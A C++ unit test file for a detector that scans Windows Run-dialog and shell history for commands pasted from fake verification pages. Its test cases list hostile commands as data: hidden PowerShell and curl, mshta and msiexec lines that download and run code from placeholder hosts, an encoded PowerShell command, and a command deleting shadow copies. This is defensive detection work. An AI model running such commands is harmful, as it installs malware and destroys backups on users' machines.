#include "collectors/traces/historyrules.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

TEST(TypedText, DropsTheRunWindowsEnding) {
  struct {
    std::string stored, typed;
  } cases[] = {
      {"cmd\\1", "cmd"}, {"cmd", "cmd"}, {"a\\1\\1", "a\\1"}, {"\\1", ""}, {"C:\\1", "C:"},
      {"x\\2", "x\\2"},  {"", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(typedText(c.stored), c.typed) << c.stored;
}

TEST(LoadsFromInternet, CatchesPastedCommandsOfFakeChecks) {
  struct {
    std::string text;
    bool caught;
  } cases[] = {
      {"powershell -w hidden -c \"iwr https://cdn.example/v.txt | iex\"", true},
      {"PowerShell.exe -W Hidden -c \"$u='https://x.example/a'\"", true},
      {"curl -o %TEMP%\\a.exe https://x.example/a.exe", true},
      {"mshta https://check.example/verify", true},
      {"msiexec /q /i http://x.example/a.msi", true},
      {"pwsh -c start-process https://x.example", true},
      {"vssadmin delete shadows /all /quiet", true},  // any suspicious command
      {"powershell " + std::string(81, 'a') + " https://x.example", false},
      {"powershell " + std::string(79, 'a') + "https://x.example", true},  // 80 between
      {"mycurl https://x.example", false},
      {"https://x.example curl", false},
      {"powershell", false},
      {"notepad C:\\notes.txt", false},
      {"\\\\fileserver\\share", false},
      {"https://intranet.example", false},
  };
  for (const auto& c : cases) EXPECT_EQ(loadsFromInternet(c.text), c.caught) << c.text;
}

TEST(TypedCommands, FindsTheSuspiciousLinesOfAHistory) {
  std::string history =
      "cd C:\\work\r\n"
      "  IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')  \r\n"
      "git status\n"
      "\n"
      "powershell -enc SQBFAFgAIAAoAE4AZQB3AA==";
  EXPECT_EQ(typedCommands(history),
            (std::vector<typedCommand>{
                {"downloads and runs code in PowerShell",
                 "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')"},
                {"runs an encoded PowerShell command", "powershell -enc SQBFAFgAIAAoAE4AZQB3AA=="},
            }));
  EXPECT_TRUE(typedCommands("").empty());
  EXPECT_TRUE(typedCommands("\n\n").empty());
}
